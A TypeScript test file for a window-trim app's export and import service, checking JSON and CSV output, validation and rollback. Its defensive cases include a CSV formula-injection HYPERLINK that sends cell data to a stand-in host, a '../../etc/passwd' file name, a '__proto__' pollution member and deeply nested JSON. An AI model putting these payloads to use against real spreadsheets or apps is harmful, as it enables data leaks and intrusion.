/*
 * Runs FileExportService against fake platform facilities and an in-test store, and checks what it
 * writes, shares, stores, returns and logs. The export tests fill the store first and then compare
 * the text handed to the fake file system. The import tests offer a file through the fake picker
 * and then look at the store. Each test gets fresh fakes and a fixed clock, so dates and file
 * names are exact. Many tests also pin what must not happen: no write, no share or no change to
 * earlier keys after a failure.
 */
import { parseCsv } from '../../test/csvText';
import { storedWindows, windowRecord } from '../../test/fixtures';
import { createFakeFacilities, FAKE_DOCUMENTS, type FakeFacilities } from '../../test/platformFakes';
import { harness, useStoreWith } from '../../test/harness';
import { setClock } from '../common/clock';
import { toLocalDate } from '../common/dates';
import { FileExportService } from './FileExportService';

const LIST = 'window_measurements';
const BOARDS = 'board_configuration';
const CUTS = 'cut_results';
const SETTINGS = 'measurement_settings';
/**
 * Months count from 0 in Date.UTC, so the 2 is March. The 123 milliseconds show that exportDate
 * keeps the full precision: it must read 14:30:00.123Z.
 */
const NOW = Date.UTC(2024, 2, 5, 14, 30, 0, 123);
/**
 * The date part of NOW as it ends every export file name; change the two together.
 */
const TODAY = '2024-03-05';

let fakes: FakeFacilities;
let service: FileExportService;

// The clock is set first and the service is built last, because its constructor asks the fakes for
// the documents directory at once. A test that changes the fakes does so on this same object,
// which the service reads again at each call.
beforeEach(() => {
  setClock(() => NOW);
  fakes = createFakeFacilities();
  service = new FileExportService(fakes);
});

/**
 * A function, not a value, so it looks at the fakes of the running test. It reads the first write
 * only, and throws when nothing has been written.
 */
const writtenText = () => fakes.fileSystem.writes[0].text;
/**
 * Reads are left out because an import may read earlier texts before it decides to write; an empty
 * result means that the store was not changed.
 */
const storeWrites = () => harness.store.requests.filter((request) => request.operation !== 'get');

/**
 * The id is the timestamp in milliseconds. Tests that need several windows spread this record and
 * give each copy its own id.
 */
const WINDOW = windowRecord({ id: '1709649000000', timestamp: '2024-03-05T14:30:00.000Z', nickname: 'Window #1' });

describe('exportProjectAsJSON', () => {
  it('writes the stored project in the indented layout, byte for byte, and shares it', async () => {
    // The window's pieces fit the settings stored beside it: sill 24 + 7.5 = 31.5, apron 24 + 5.5
    // = 29.5, casing legs 36 - 1.5 = 34.5, jamb sides 36 - 1.75 = 34.25. The export only copies
    // them and works nothing out.
    useStoreWith({
      [LIST]: storedWindows(WINDOW),
      [BOARDS]: '{"sizes":["8.5","10","8"],"prices":{"8.5":14,"10":15,"8":12}}',
      [CUTS]:
        '{"sections":[{"name":"Sill Cuts","breakdown":[{"boardSize":"8","cuts":[31.5],"price":12,"waste":64.5}],"totalCost":12},' +
        '{"name":"Apron Cuts","breakdown":[],"totalCost":0}],"totalCost":12,"windowCount":1}',
      [SETTINGS]: '{"sill":7.5,"apron":5.5,"casingHeader":7.5,"casingLegs":-1.5,"jambTop":0,"jambSides":-1.75,"notes":{}}',
    });

    const result = await service.exportProjectAsJSON('Kitchen');

    // String.raw keeps the backslashes of 36\" as they stand in the file. The prices are stored as
    // 8.5, 10, 8 but come out as 8, 10, 8.5, because JavaScript lists integer-like keys first in
    // ascending order and then the others. The sizes are an array and keep their stored order.
    expect(writtenText()).toBe(String.raw`{
  "projectName": "Kitchen",
  "exportDate": "2024-03-05T14:30:00.123Z",
  "appVersion": "1.1.1",
  "data": {
    "measurements": [
      {
        "id": "1709649000000",
        "timestamp": "2024-03-05T14:30:00.000Z",
        "heightWidth": "36\" x 24\"",
        "height": 36,
        "width": 24,
        "sill": 31.5,
        "apron": 29.5,
        "casingHeader": 31.5,
        "casingLegs": 34.5,
        "jambTop": 24,
        "jambSides": 34.25,
        "nickname": "Window #1"
      }
    ],
    "boardConfiguration": {
      "sizes": [
        "8.5",
        "10",
        "8"
      ],
      "prices": {
        "8": 12,
        "10": 15,
        "8.5": 14
      }
    },
    "cutResults": {
      "sections": [
        {
          "name": "Sill Cuts",
          "breakdown": [
            {
              "boardSize": "8",
              "cuts": [
                31.5
              ],
              "price": 12,
              "waste": 64.5
            }
          ],
          "totalCost": 12
        },
        {
          "name": "Apron Cuts",
          "breakdown": [],
          "totalCost": 0
        }
      ],
      "totalCost": 12,
      "windowCount": 1
    },
    "settings": {
      "sill": 7.5,
      "apron": 5.5,
      "casingHeader": 7.5,
      "casingLegs": -1.5,
      "jambTop": 0,
      "jambSides": -1.75,
      "notes": {}
    }
  }
}`);
    const fileName = `Kitchen_${TODAY}.json`;
    expect(result).toEqual({ success: true, filePath: `${FAKE_DOCUMENTS}${fileName}`, fileName });
    // Comparing the whole list of addresses also proves that there was exactly one write, at the
    // path given back to the caller.
    expect(fakes.fileSystem.writes.map((write) => write.address)).toEqual([result.filePath]);
    expect(fakes.share.shared).toEqual([
      { address: result.filePath, options: { mimeType: 'application/json', dialogTitle: 'Export Trevane Project' } },
    ]);
  });

  it('writes the fallbacks under the default name when nothing is stored', async () => {
    const result = await service.exportProjectAsJSON();

    const file = JSON.parse(writtenText());
    // Worked out with the same helper as the service, since the text of a local date depends on
    // the locale of the machine that runs the test.
    const projectName = `Trevane Project ${toLocalDate(new Date(NOW))}`;
    expect(file).toEqual({
      projectName,
      exportDate: '2024-03-05T14:30:00.123Z',
      appVersion: '1.1.1',
      data: { measurements: [], boardConfiguration: {}, cutResults: null, settings: {} },
    });
    expect(result.fileName).toBe(`${projectName.replace(/[^A-Za-z0-9]/g, '_')}_${TODAY}.json`);
    // Whatever the locale puts between the parts of the date becomes "_". A date shown as
    // 3/5/2024, for instance, gives Trevane_Project_3_5_2024_2024-03-05.json.
    expect(result.fileName).toMatch(/^Trevane_Project_\w+_2024-03-05\.json$/);
  });

  it('carries stored values of other kinds unchanged and falls back for unreadable ones', async () => {
    useStoreWith({ [LIST]: 'null', [BOARDS]: '[1]', [CUTS]: '{broken', [SETTINGS]: '' });
    await service.exportProjectAsJSON('x');
    // JSON null parses, so it counts as a stored value and is kept in place of the empty list. The
    // cut results do not parse, so they take their fallback, which is null as well; only the log
    // tells the two cases apart.
    expect(JSON.parse(writtenText()).data).toEqual({
      measurements: null,
      boardConfiguration: [1],
      cutResults: null,
      settings: {},
    });
    // A single entry: the unreadable cut results are reported, while the other three sections pass
    // without a word.
    expect(harness.logs.errors()).toEqual([expect.stringMatching(/^Error getting stored data for cut_results: SyntaxError/)]);
  });

  // Each UTF-16 unit that is not an ASCII letter or digit turns into one "_", without merging
  // neighbours. The emoji is two units, so it gives two, and "../../" gives six. The last "_"
  // before the date is the separator, which is why "Café" ends in two.
  it.each([
    ['Kitchen #2 (north)', `Kitchen__2__north__${TODAY}.json`],
    ['Café', `Caf__${TODAY}.json`],
    ['A😀B', `A__B_${TODAY}.json`],
    ['../../etc/passwd', `______etc_passwd_${TODAY}.json`],
  ])('names the file for %j as %j, inside the documents directory', async (name, fileName) => {
    const result = await service.exportProjectAsJSON(name);
    expect(result).toEqual({ success: true, filePath: `${FAKE_DOCUMENTS}${fileName}`, fileName });
    // Only the file name is changed; inside the file the project keeps the name as it was typed.
    expect(JSON.parse(writtenText()).projectName).toBe(name);
  });

  it('still writes and gives its result when sharing is not available', async () => {
    // Sharing comes after the write and only when it is available, so the result does not depend
    // on it.
    fakes.share.available = false;
    const result = await service.exportProjectAsJSON('Den');
    expect(result.fileName).toBe(`Den_${TODAY}.json`);
    expect(fakes.fileSystem.files.has(result.filePath)).toBe(true);
    expect(fakes.share.shared).toEqual([]);
  });

  // The write and the share sheet both fail inside the one awaited call in the service, so its
  // catch sees either error, logs it once and raises it again. When the share sheet fails, the
  // file has already been written.
  it.each([
    ['the write', (f: FakeFacilities) => (f.fileSystem.writeFailure = new Error('disk full')), 'disk full'],
    ['the share sheet', (f: FakeFacilities) => (f.share.failure = new Error('sheet broke')), 'sheet broke'],
  ])('logs and raises when %s fails', async (_name, breakIt, message) => {
    breakIt(fakes);
    await expect(service.exportProjectAsJSON('Den')).rejects.toThrow(message);
    expect(harness.logs.errors()).toEqual([`Error exporting project as JSON: Error: ${message}`]);
  });
});

describe('exportMeasurementsAsCSV', () => {
  const HEADER =
    'Nickname,Window Size,Height (inches),Width (inches),Sill (inches),Apron (inches),Casing Header (inches),' +
    'Casing Legs (inches),Jamb Top (inches),Jamb Sides (inches),Date Created';

  it('writes the header and one line per window, newest first, and shares it as CSV', async () => {
    // A height of 0 must give an empty field, while the negative pieces beside it must still be
    // printed.
    const zeroHeight = { ...WINDOW, heightWidth: '0" x 24"', height: 0, casingLegs: -1.5, jambSides: -1.75 };
    // Without a nickname and a timestamp, the first and the last field of the line are empty, but
    // their commas stay.
    const { nickname: _n, timestamp: _t, ...unnamed } = { ...WINDOW, id: '2' };
    useStoreWith({ [LIST]: storedWindows(zeroHeight, unnamed) });

    const result = await service.exportMeasurementsAsCSV();

    const date = toLocalDate(new Date(WINDOW.timestamp));
    // The size 36" x 24" is put in quotes with its own quotes doubled. Height and width are
    // written plainly, and the pieces with two decimals, so 31.5 becomes 31.50. Lines follow the
    // stored order, and the last one has no line break after it.
    expect(writtenText()).toBe(
      [
        HEADER,
        `Window #1,"0"" x 24""",,24,31.50,29.50,31.50,-1.50,24.00,-1.75,${csvSafe(date)}`,
        ',"36"" x 24""",36,24,31.50,29.50,31.50,34.50,24.00,34.25,',
      ].join('\n'),
    );
    const fileName = `Trevane_Measurements_${TODAY}.csv`;
    expect(result).toEqual({ success: true, filePath: `${FAKE_DOCUMENTS}${fileName}`, fileName });
    expect(fakes.share.shared).toEqual([
      { address: result.filePath, options: { mimeType: 'text/csv', dialogTitle: 'Export Measurements' } },
    ]);
  });

  it('quotes nicknames so a CSV reader gets eleven columns on every line', async () => {
    // The first three names each hold a character that would break a bare field: a comma, a quote
    // and a line break.
    const nicknames = ['Smith, upstairs', 'The "big" one', 'two\nlines', 'plain'];
    useStoreWith({ [LIST]: JSON.stringify(nicknames.map((nickname, i) => ({ ...WINDOW, id: String(i), nickname }))) });

    await service.exportMeasurementsAsCSV();

    // Splitting at line breaks would cut the third name in two, so a real CSV reader takes the
    // text apart. It must find the header and four records.
    const rows = parseCsv(writtenText());
    expect(rows.map((row) => row.length)).toEqual([11, 11, 11, 11, 11]);
    expect(rows.slice(1).map((row) => row[0])).toEqual(nicknames);
    expect(rows.slice(1).map((row) => row[1])).toEqual(nicknames.map(() => '36" x 24"'));
    expect(rows[2][2]).toBe('36');
  });

  it.each([
    ['=HYPERLINK("http://example.invalid/?x="&A1,"Click")', `"'=HYPERLINK(""http://example.invalid/?x=""&A1,""Click"")"`],
    ['=1+1', "'=1+1"],
    ['+1+1', "'+1+1"],
    ['@SUM(1,1)', `"'@SUM(1,1)"`],
    ['-2+3', "'-2+3"],
    ['\tcmd', "'\tcmd"],
    ['\rcmd', `"'\rcmd"`],
    ['-1.5', '-1.5'],
    ['+2', '+2'],
    ['Kitchen = 2', 'Kitchen = 2'],
  ])('writes the nickname %j so no spreadsheet runs it, as %j', async (nickname, cell) => {
    useStoreWith({ [LIST]: storedWindows({ ...WINDOW, nickname }) });
    await service.exportMeasurementsAsCSV();
    // Only the header line is dropped and the rest joined again; the comma after the cell proves
    // that nothing more follows in that field.
    expect(writtenText().split('\n').slice(1).join('\n').startsWith(`${cell},`)).toBe(true);
  });

  it('gives a line of eleven empty fields for an element that is not a record', async () => {
    useStoreWith({ [LIST]: '[7]' });
    await service.exportMeasurementsAsCSV();
    // Ten commas make eleven fields, so the line still fits the header.
    expect(writtenText().split('\n')[1]).toBe(',,,,,,,,,,');
  });

  // Positions in the messages count from 1. A list that does not parse becomes the empty fallback,
  // so it fails like an empty one. A number held as text is refused, not converted.
  it.each([
    ['nothing stored', undefined, 'No measurements to export'],
    ['an empty list', '[]', 'No measurements to export'],
    ['a list that does not parse', '[{', 'No measurements to export'],
    ['JSON null', 'null', 'The stored measurements are not a list'],
    ['a null element', '[null]', 'Measurement 1 is null'],
    ['a piece held as text', storedWindows(WINDOW, { ...WINDOW, sill: '31.5' }), 'Measurement 2 has a sill that is not a number'],
  ])('fails with %s and writes nothing', async (_name, stored, message) => {
    if (stored !== undefined) useStoreWith({ [LIST]: stored });
    await expect(service.exportMeasurementsAsCSV()).rejects.toThrow(message);
    // The last entry is the one to check, because a list that does not parse has already logged
    // its own reading error before this one.
    expect(harness.logs.errors().pop()).toBe(`Error exporting measurements as CSV: Error: ${message}`);
    // The CSV text is built completely before the write starts, so a bad record leaves no
    // half-written file behind.
    expect(fakes.fileSystem.writes).toEqual([]);
    expect(fakes.share.shared).toEqual([]);
  });
});

// The local date may hold a comma in some locales, which the CSV then quotes.
function csvSafe(text: string): string {
  return /[",\n]/.test(text) ? `"${text}"` : text;
}

describe('importProjectFromJSON', () => {
  const FULL = {
    projectName: 'Loft',
    exportDate: '2024-01-01T00:00:00.000Z',
    appVersion: '1.1.1',
    data: {
      measurements: [WINDOW],
      boardConfiguration: { sizes: ['8'], prices: { '8': 12 } },
      cutResults: { sections: [], totalCost: 0, windowCount: 1 },
      settings: { sill: 1, apron: 2, casingHeader: 3, casingLegs: 4, jambTop: 5, jambSides: 6 },
    },
  };

  it('writes every section as compact JSON and reports the name', async () => {
    // The file is indented, but the store must hold compact text, so this shows that sections are
    // written out anew and not cut from the file's text.
    fakes.offerFile(JSON.stringify(FULL, null, 2));
    await expect(service.importProjectFromJSON()).resolves.toEqual({
      success: true,
      projectName: 'Loft',
      message: 'Project "Loft" imported successfully\nImported: 1 window, board sizes, cut plan, offsets.',
    });
    expect(fakes.picker.requests).toEqual(['application/json']);
    expect(Object.fromEntries(harness.store.data)).toEqual({
      [LIST]: JSON.stringify(FULL.data.measurements),
      [BOARDS]: JSON.stringify(FULL.data.boardConfiguration),
      [CUTS]: JSON.stringify(FULL.data.cutResults),
      [SETTINGS]: JSON.stringify(FULL.data.settings),
    });
  });

  it('writes only the sections the file carries and keeps the other keys', async () => {
    // These texts are not JSON on purpose: an import must leave the keys it does not write alone,
    // whatever they hold.
    useStoreWith({ [BOARDS]: 'old boards', [CUTS]: 'old cuts', [SETTINGS]: 'old settings' });
    // A project name may be a number; it comes back as the number 42 and is shown as text in the
    // message. Cut results of null count as not carried, so the stored plan stays.
    fakes.offerFile(`{"projectName":42,"data":{"measurements":${storedWindows(WINDOW)},"cutResults":null}}`);

    const result = await service.importProjectFromJSON();

    expect(result).toEqual({
      success: true,
      projectName: 42,
      message: 'Project "42" imported successfully\nImported: 1 window. Left as they were: board sizes, cut plan, offsets.',
    });
    expect(storeWrites()).toEqual([{ operation: 'set', keys: [LIST], value: storedWindows(WINDOW) }]);
    expect(Object.fromEntries(harness.store.data)).toEqual({
      [LIST]: storedWindows(WINDOW),
      [BOARDS]: 'old boards',
      [CUTS]: 'old cuts',
      [SETTINGS]: 'old settings',
    });
  });

  it('stores a "__proto__" member as a plain member', async () => {
    // Built as text, because "__proto__" in an object literal would set the prototype and never
    // reach JSON.stringify. The slice drops the opening brace of the window's JSON, so its members
    // follow the added one.
    const record = `{"__proto__":{"id":"x"},${JSON.stringify(WINDOW).slice(1)}`;
    const settings = `{"__proto__":{"sill":99},${JSON.stringify(FULL.data.settings).slice(1)}`;
    fakes.offerFile(`{"projectName":"p","data":{"measurements":[${record}],"settings":${settings}}}`);
    await service.importProjectFromJSON();
    // An ordinary assignment to "__proto__" would lose the member, so getting the same text back
    // shows that it was carried as data.
    expect(harness.store.data.get(LIST)).toBe(`[${record}]`);
    expect(harness.store.data.get(SETTINGS)).toBe(settings);
    // A new empty object must not have gained a sill through the shared prototype.
    expect(({} as Record<string, unknown>).sill).toBeUndefined();
  });

  // Some rows carry a valid section beside the bad one, such as an empty window list with settings
  // of 5. The valid one must not be stored either, since the whole file is checked before the
  // first write.
  it.each([
    ['text that is not JSON', '{"projectName":', 'The selected file is not valid JSON.'],
    ['a list at the top', '[{"projectName":"p","data":{}}]', 'Invalid project file format: missing data or projectName'],
    ['JSON null at the top', 'null', 'Invalid project file format: missing data or projectName'],
    ['an empty projectName', '{"projectName":"","data":{"measurements":[]}}', 'Invalid project file format: missing data or projectName'],
    ['a data of 0', '{"projectName":"p","data":0}', 'Invalid project file format: missing data or projectName'],
    ['a data that is a list', '{"projectName":"p","data":[1]}', 'Invalid project file format: missing data or projectName'],
    ['a data that is a text', '{"projectName":"p","data":"measurements"}', 'Invalid project file format: missing data or projectName'],
    ['measurements as an object', '{"projectName":"p","data":{"measurements":{},"settings":{}}}', 'Imported measurements must be an array.'],
    ['a board configuration as a text', '{"projectName":"p","data":{"measurements":[],"boardConfiguration":"8"}}', 'Imported board configuration must be an object.'],
    ['cut results whose sections is a number', '{"projectName":"p","data":{"cutResults":{"sections":3}}}', 'Imported cut results must be an object with a sections array.'],
    ['settings as a number', '{"projectName":"p","data":{"measurements":[],"settings":5}}', 'Imported settings must be an object.'],
  ])('refuses %s and writes nothing', async (_name, text, message) => {
    useStoreWith({ [LIST]: 'kept' });
    fakes.offerFile(text);
    await expect(service.importProjectFromJSON()).rejects.toThrow(message);
    expect(storeWrites()).toEqual([]);
    expect(harness.store.data.get(LIST)).toBe('kept');
    // One entry only: the check fails before the step that writes sections, which would log a line
    // of its own.
    expect(harness.logs.errors()).toEqual([`Error importing project: Error: ${message}`]);
  });

  it.each([
    ['a cancelled pick', { canceled: true as const }],
    ['a pick without files', { canceled: false as const, files: [] }],
  ])('gives "No file selected" for %s and does nothing else', async (_name, pick) => {
    fakes.picker.next = pick;
    await expect(service.importProjectFromJSON()).resolves.toEqual({ success: false, message: 'No file selected' });
    // Not even a read: the service returns before it parses anything or touches the store, and a
    // cancelled pick is not logged as an error.
    expect(harness.store.requests).toEqual([]);
    expect(harness.logs.entries).toEqual([]);
  });

  it('puts the written sections back when one section write fails', async () => {
    useStoreWith({ [LIST]: '[{"id":"old"}]', [CUTS]: 'old cuts', [SETTINGS]: 'old settings' });
    // Fails one write only, so that putting the earlier texts back can succeed.
    harness.store.fail('set', CUTS, { once: true, message: 'disk full' });
    fakes.offerFile(JSON.stringify(FULL));

    await expect(service.importProjectFromJSON()).rejects.toThrow('disk full');

    // The board configuration had no earlier text, so it must be absent again and not left with
    // the imported value.
    expect(Object.fromEntries(harness.store.data)).toEqual({
      [LIST]: '[{"id":"old"}]',
      [CUTS]: 'old cuts',
      [SETTINGS]: 'old settings',
    });
    // Two entries for one failure: the writing step logs the error and raises it, and the import
    // around it logs it again.
    expect(harness.logs.errors()).toEqual([
      'Error importing project data: Error: disk full',
      'Error importing project: Error: disk full',
    ]);
  });

  const windowText = JSON.stringify(WINDOW);
  // Works on the text because 1e309 cannot come from JSON.stringify: it overflows to Infinity,
  // which would be written as null.
  const withHeight = (height: string) => windowText.replace('"height":36', `"height":${height}`);

  it.each([
    ['a height of 1e309', withHeight('1e309'), 'Measurement 2 has a height that is not a finite number.'],
    ['a null height', withHeight('null'), 'Measurement 2 has a height that is not a finite number.'],
    ['a height written as text', withHeight('"36"'), 'Measurement 2 has a height that is not a finite number.'],
    ['a missing piece', windowText.replace('"sill":31.5,', ''), 'Measurement 2 has a sill that is not a finite number.'],
    ['a nickname that is not a text', windowText.replace('"Window #1"', '7'), 'Measurement 2 has a nickname that is not a text.'],
    ['a record that is not an object', '"x"', 'Measurement 2 is not an object.'],
  ])('refuses a window list holding %s and leaves every key as it was', async (_name, second, message) => {
    const before = { [LIST]: '[{"id":"old"}]', [BOARDS]: 'old boards' };
    useStoreWith(before);
    // The first window and the board configuration are valid, so the message must name measurement
    // 2 and nothing from the file may be stored.
    fakes.offerFile(`{"projectName":"p","data":{"measurements":[${windowText},${second}],"boardConfiguration":{"sizes":[],"prices":{}}}}`);
    await expect(service.importProjectFromJSON()).rejects.toThrow(message);
    expect(Object.fromEntries(harness.store.data)).toEqual(before);
    expect(storeWrites()).toEqual([]);
  });

  // No message is pinned here; what counts is that each file is refused while the store is still
  // untouched.
  it.each([
    ['a board configuration 5,000 lists deep', `{"projectName":"p","data":{"measurements":[${JSON.stringify(WINDOW)}],"boardConfiguration":${'['.repeat(5000)}${']'.repeat(5000)}}}`],
    ['settings without their offsets', `{"projectName":"p","data":{"measurements":[${JSON.stringify(WINDOW)}],"settings":{"sill":1}}}`],
    ['a saw kerf above 1', `{"projectName":"p","data":{"measurements":[],"boardConfiguration":{"sizes":["8"],"prices":{"8":1},"kerf":2}}}`],
    ['a board size that is an object', `{"projectName":"p","data":{"measurements":[],"boardConfiguration":{"sizes":[{}],"prices":{}}}}`],
  ])('refuses %s before writing anything', async (_name, text) => {
    useStoreWith({ [LIST]: 'kept' });
    fakes.offerFile(text);
    await expect(service.importProjectFromJSON()).rejects.toThrow();
    expect(storeWrites()).toEqual([]);
    expect(harness.store.data.get(LIST)).toBe('kept');
  });

  it.each([
    // A kerf is kept byte for byte; one of 0 is stored as Boards to Buy stores it, without a kerf.
    ['0.125', '{"sizes":["8"],"prices":{"8":12},"kerf":0.125}'],
    ['0', '{"sizes":["8"],"prices":{"8":12}}'],
  ])('imports a saw kerf of %s as the screens store it', async (kerf, stored) => {
    const boards = `{"sizes":["8"],"prices":{"8":12},"kerf":${kerf}}`;
    fakes.offerFile(`{"projectName":"p","data":{"boardConfiguration":${boards}}}`);
    await service.importProjectFromJSON();
    expect(harness.store.data.get(BOARDS)).toBe(stored);
  });

  it('refuses a saw kerf out of range with a clear message', async () => {
    fakes.offerFile('{"projectName":"p","data":{"boardConfiguration":{"sizes":["8"],"prices":{"8":12},"kerf":-1}}}');
    await expect(service.importProjectFromJSON()).rejects.toThrow('Imported saw kerf must be a number from 0 to 1.');
  });

  it('imports under a project name 100,000 lists deep and cuts a huge name in its message', async () => {
    const windows = storedWindows(WINDOW);
    // The name is nested too deeply to be written as text, so the message falls back to "project".
    // The name is only shown, so this must not stop the windows from being imported.
    fakes.offerFile(`{"projectName":${'['.repeat(100000)}${']'.repeat(100000)},"data":{"measurements":${windows}}}`);
    await expect(service.importProjectFromJSON()).resolves.toMatchObject({
      message: expect.stringMatching(/^Project "project" imported successfully\n/),
    });
    expect(harness.store.data.get(LIST)).toBe(windows);
    // Of 300 letters the message shows 200 and an ellipsis.
    fakes.offerFile(JSON.stringify({ projectName: 'n'.repeat(300), data: { measurements: [WINDOW] } }));
    await expect(service.importProjectFromJSON()).resolves.toMatchObject({
      message: expect.stringMatching(new RegExp(`^Project "${'n'.repeat(200)}…" imported successfully\n`)),
    });
  });

  it('writes nothing when the earlier texts cannot be read', async () => {
    // The earlier texts are what a failed import puts back. If one of them cannot be read, a later
    // failure could not be undone, so the import must stop before its first write.
    harness.store.fail('get', SETTINGS, { message: 'locked' });
    fakes.offerFile(JSON.stringify(FULL));
    await expect(service.importProjectFromJSON()).rejects.toThrow('locked');
    expect(storeWrites()).toEqual([]);
  });
});

describe('getProjectSummary', () => {
  const at = (id: string, timestamp: unknown) => ({ ...WINDOW, id, timestamp });

  it('gives the all-zero summary when nothing is stored', async () => {
    await expect(service.getProjectSummary()).resolves.toEqual({
      totalMeasurements: 0,
      hasBoardConfig: false,
      hasCutResults: false,
    });
  });

  // The latest time must win wherever it stands in the list. "not a time" parses to NaN and can
  // never win, but its record still counts towards the total of 3.
  it.each([
    ['newest first', ['2024-03-05T10:00:00.000Z', '2024-03-01T10:00:00.000Z', '2023-12-31T23:59:59.999Z']],
    ['oldest first', ['2023-12-31T23:59:59.999Z', '2024-03-01T10:00:00.000Z', '2024-03-05T10:00:00.000Z']],
    ['mixed, with a record without a time', ['2024-03-01T10:00:00.000Z', 'not a time', '2024-03-05T10:00:00.000Z']],
  ])('takes lastModified from the latest timestamp when stored %s', async (_order, stamps) => {
    useStoreWith({
      [LIST]: JSON.stringify(stamps.map((stamp, i) => at(String(i), stamp))),
      [BOARDS]: '{"sizes":[]}',
      [CUTS]: '{"sections":[]}',
    });
    await expect(service.getProjectSummary()).resolves.toEqual({
      totalMeasurements: 3,
      hasBoardConfig: true,
      hasCutResults: true,
      lastModified: '2024-03-05T10:00:00.000Z',
    });
    // Finding the newest record must not reorder the stored list.
    expect(JSON.parse(harness.store.data.get(LIST) ?? '')[0].timestamp).toBe(stamps[0]);
  });

  it('counts a stored JSON null as no cut results', async () => {
    // Two ways of having nothing: cut results count as absent when they are null, and a board
    // configuration when it is an object without members.
    useStoreWith({ [LIST]: storedWindows(WINDOW), [CUTS]: 'null', [BOARDS]: '{}' });
    await expect(service.getProjectSummary()).resolves.toEqual({
      totalMeasurements: 1,
      hasBoardConfig: false,
      hasCutResults: false,
      lastModified: WINDOW.timestamp,
    });
  });

  it.each([
    ['a measurements JSON null', { [LIST]: 'null' }],
    ['a null record', { [LIST]: '[null]' }],
    ['a board configuration JSON null', { [BOARDS]: 'null' }],
  ])('falls back to the all-zero summary for %s', async (_name, stored) => {
    // The summary never rejects. It gives the same answer here as for an empty project, so the
    // logged error is the only sign that stored data was bad.
    useStoreWith(stored);
    await expect(service.getProjectSummary()).resolves.toEqual({
      totalMeasurements: 0,
      hasBoardConfig: false,
      hasCutResults: false,
    });
    expect(harness.logs.errors()).toEqual([expect.stringMatching(/^Error getting project summary: Error: /)]);
  });
});

describe('getStoredData', () => {
  it('gives the stored value, JSON null included, and the fallback for nothing, a failure or bad text', async () => {
    useStoreWith({ a: 'null', b: '', c: '{x' });
    harness.store.fail('get', 'd', { message: 'gone' });
    // Checked with toBe below, so the caller must get this very object back and not a copy.
    const fallback = { f: 1 };
    expect(await service.getStoredData('a', fallback)).toBeNull();
    expect(await service.getStoredData('b', fallback)).toBe(fallback);
    expect(await service.getStoredData('absent', fallback)).toBe(fallback);
    expect(await service.getStoredData('c', fallback)).toBe(fallback);
    expect(await service.getStoredData('d', fallback)).toBe(fallback);
    // An absent key is an ordinary case and leaves no entry; only text that does not parse and a
    // failed read are logged, each with its key.
    expect(harness.logs.errors()).toEqual([
      expect.stringMatching(/^Error getting stored data for c: SyntaxError/),
      'Error getting stored data for d: Error: gone',
    ]);
  });
});
